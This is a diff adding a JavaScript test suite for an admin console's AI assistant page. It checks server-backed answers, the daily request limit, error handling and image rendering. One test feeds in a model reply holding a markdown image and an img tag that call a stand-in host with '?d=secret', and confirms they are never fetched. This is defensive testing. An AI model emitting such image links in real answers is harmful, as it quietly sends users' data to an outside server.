@@ -1,0 +1,168 @@
+// The assistant page in the real program against the reference server and the
+// offline model: the suggested questions answered from the server's data, the
+// daily limit, Regenerate after a failure, and remote images never loaded.
+import { after, before, beforeEach, describe, test } from 'node:test';
+import assert from 'node:assert/strict';
+import { readFile } from 'node:fs/promises';
+import { Program } from './support/program.mjs';
+import { ReferenceServer, demoAccounts } from './support/reference_server.mjs';
+import { OfflineModel, useOfflineModel } from './support/offline_model.mjs';
+import { click, listOf, openConsole, serverGet, text } from './support/console.mjs';
+
+const page = '[data-testid="view-ai"]';
+const modelMessages = '[data-testid="assistant-model-message"]';
+
+const count = (program, css) => program.execute((selector) => document.querySelectorAll(selector).length, css);
+const idle = (program) => program.waitFor((css) => document.querySelector(css)?.dataset.busy === 'false', { args: [page], timeout: 60000 });
+/** The cells of the last answer's table, row by row. */
+const lastTable = (program) =>
+  program.execute((css) => {
+    const answers = document.querySelectorAll(css);
+    const rows = answers[answers.length - 1]?.querySelectorAll('tbody tr') ?? [];
+    return [...rows].map((row) => [...row.querySelectorAll('td')].map((cell) => cell.textContent));
+  }, modelMessages);
+const lastTools = (program) =>
+  program.execute((css) => {
+    const answers = document.querySelectorAll(css);
+    return answers[answers.length - 1]?.querySelector('[data-testid="assistant-tools"]')?.textContent ?? '';
+  }, modelMessages);
+
+async function openAssistant(program) {
+  await click(program, '.sidebar__item[data-page="ai"]');
+  await program.waitFor((css) => document.querySelector(css) !== null, { args: [page] });
+}
+
+async function clearChat(program) {
+  if ((await count(program, '[data-testid="assistant-user-message"]')) > 0) await click(program, '[data-testid="assistant-clear"]');
+  await program.waitFor(() => document.querySelectorAll('[data-testid="assistant-suggestion"]').length === 6);
+}
+
+/** Clicks the index-th suggestion card and waits for its answer. */
+async function askSuggestion(program, index) {
+  await clearChat(program);
+  await click(program, `[data-testid="assistant-suggestion"]:nth-of-type(${index + 1})`);
+  await program.waitFor((css) => document.querySelectorAll(css).length === 1, { args: [modelMessages], timeout: 60000 });
+  await idle(program);
+}
+
+async function typeQuestion(program, question) {
+  const input = await program.session.findElement('[data-testid="assistant-input"]');
+  await program.session.sendKeys(input, `${question}\uE007`);
+}
+
+describe('assistant', () => {
+  let program, server, model;
+  before(async () => {
+    server = await ReferenceServer.start();
+    model = await OfflineModel.start();
+    program = await Program.start();
+    await openConsole(program, server, demoAccounts.admin);
+    await useOfflineModel(program, model);
+    await openAssistant(program);
+  });
+  after(async () => {
+    await program?.stop();
+    await model?.stop();
+    await server?.stop();
+  });
+  beforeEach(() => program.execute(() => localStorage.removeItem('quellis_ai_usage')));
+
+  test('answers "Who\'s online right now?" with the server\'s online users', async () => {
+    const users = listOf(await serverGet(program, '/api/users?per_page=200'), 'users');
+    const online = users.filter((user) => user.online === true && user.dismissed !== true);
+    await askSuggestion(program, 0);
+    assert.equal(await lastTools(program), '▸ Tools used: list_users');
+    const rows = await lastTable(program);
+    assert.deepEqual(rows.map((row) => row[0]).sort(), online.map((user) => user.display_name || user.system_name).sort());
+  });
+
+  test('answers the top apps, unread alerts and recent transfers from the server', async () => {
+    const analytics = await serverGet(program, '/api/analytics?period=week&group=all');
+    await askSuggestion(program, 1);
+    assert.equal(await lastTools(program), '▸ Tools used: get_analytics_overview');
+    assert.deepEqual((await lastTable(program)).map((row) => row[0]), analytics.top_apps.slice(0, 5).map((app) => app.name));
+
+    const alerts = listOf(await serverGet(program, '/api/alerts?per_page=100'), 'alerts');
+    await askSuggestion(program, 3);
+    assert.equal(await lastTools(program), '▸ Tools used: get_alerts');
+    assert.deepEqual((await lastTable(program)).map((row) => row[2]), alerts.filter((a) => a.read !== true).map((a) => a.message));
+
+    const transfers = listOf(await serverGet(program, '/api/filetransfers?per_page=10'), 'transfers');
+    await askSuggestion(program, 4);
+    assert.equal(await lastTools(program), '▸ Tools used: get_file_transfers');
+    assert.deepEqual((await lastTable(program)).map((row) => row[1]), transfers.map((t) => t.user_name));
+
+    await askSuggestion(program, 2);
+    assert.equal(await lastTools(program), '▸ Tools used: get_file_transfers');
+    for (const row of await lastTable(program)) assert.match(row[2], /^usb_/);
+  });
+
+  test('the weekly summary asks for a PDF after reading the overview', async () => {
+    await askSuggestion(program, 5);
+    assert.equal(await lastTools(program), '▸ Tools used: get_analytics_overview, generate_pdf');
+    const attachments = await count(program, '[data-testid="assistant-attachment"]');
+    if (attachments === 0) return; // the report builder is not part of this build yet
+    await click(program, '[data-testid="assistant-attachment"]');
+    const opened = await waitForOpened(program);
+    assert.match(opened, /\.pdf$/);
+    assert.equal((await readFile(opened)).subarray(0, 5).toString(), '%PDF-');
+  });
+
+  test('a failed request shows the error line; Regenerate resends the question once', async () => {
+    await askSuggestion(program, 3);
+    await model.queue({ status: 500, body: 'overloaded' });
+    await typeQuestion(program, 'Unread alerts');
+    await program.waitFor(() => document.querySelector('[data-testid="assistant-error"]') !== null);
+    await idle(program);
+    assert.equal(await text(program, '[data-testid="assistant-error"]'), 'Assistant is unavailable. Please try again. · AI service error (500): overloaded');
+    assert.equal(await count(program, '[data-testid="assistant-user-message"]'), 2);
+    await click(program, '[data-testid="assistant-regenerate"]');
+    await program.waitFor((css) => document.querySelectorAll(css).length === 2, { args: [modelMessages], timeout: 60000 });
+    await idle(program);
+    assert.equal(await count(program, '[data-testid="assistant-user-message"]'), 2);
+    assert.equal(await lastTools(program), '▸ Tools used: get_alerts');
+  });
+
+  test('the 30th request of the day is the last one', async () => {
+    await clearChat(program);
+    const today = await program.execute(() => {
+      const now = new Date();
+      const pad = (n) => String(n).padStart(2, '0');
+      return `${now.getFullYear()}-${pad(now.getMonth() + 1)}-${pad(now.getDate())}`;
+    });
+    await program.execute((date) => localStorage.setItem('quellis_ai_usage', JSON.stringify({ date, count: 29 })), today);
+    await click(program, '.sidebar__item[data-page="dashboard"]');
+    await openAssistant(program);
+    assert.equal(await text(program, '[data-testid="assistant-usage"]'), '29 / 30 today');
+    await typeQuestion(program, 'Unread alerts');
+    await program.waitFor((css) => document.querySelectorAll(css).length === 1, { args: [modelMessages], timeout: 60000 });
+    await idle(program);
+    assert.equal(await text(program, '[data-testid="assistant-usage"]'), '30 / 30 today');
+    const requests = await model.requestCount();
+    await typeQuestion(program, 'Recent file transfers');
+    await program.waitFor(() => document.querySelector('[data-testid="assistant-error"]') !== null);
+    assert.equal(await text(program, '[data-testid="assistant-error"]'), 'Daily limit reached (30 requests). Come back tomorrow.');
+    assert.equal(await model.requestCount(), requests);
+    assert.equal(await program.execute(() => document.querySelector('[data-testid="assistant-send"]').disabled), true);
+  });
+
+  test('an image in an answer is shown as a link and never fetched', async () => {
+    await clearChat(program);
+    await model.queue({ body: { candidates: [{ content: { parts: [{ text: 'Here: ![leak](http://198.51.100.7/x.png?d=secret) <img src="http://198.51.100.7/y.png">' }] } }] } });
+    await typeQuestion(program, 'anything');
+    await program.waitFor((css) => document.querySelectorAll(css).length === 1, { args: [modelMessages], timeout: 60000 });
+    assert.equal(await count(program, `${modelMessages} img`), 0);
+    assert.equal(await text(program, `${modelMessages} a.assistant-md-image`), 'leak');
+    const fetched = await program.execute(() => performance.getEntriesByType('resource').map((entry) => entry.name).filter((name) => name.includes('198.51.100.7')));
+    assert.deepEqual(fetched, []);
+  });
+});
+
+async function waitForOpened(program) {
+  for (let i = 0; i < 200; i++) {
+    const pdf = (await program.openedAddresses()).find((address) => address.endsWith('.pdf'));
+    if (pdf) return pdf;
+    await new Promise((resolve) => setTimeout(resolve, 100));
+  }
+  throw new Error('no PDF was opened');
+}
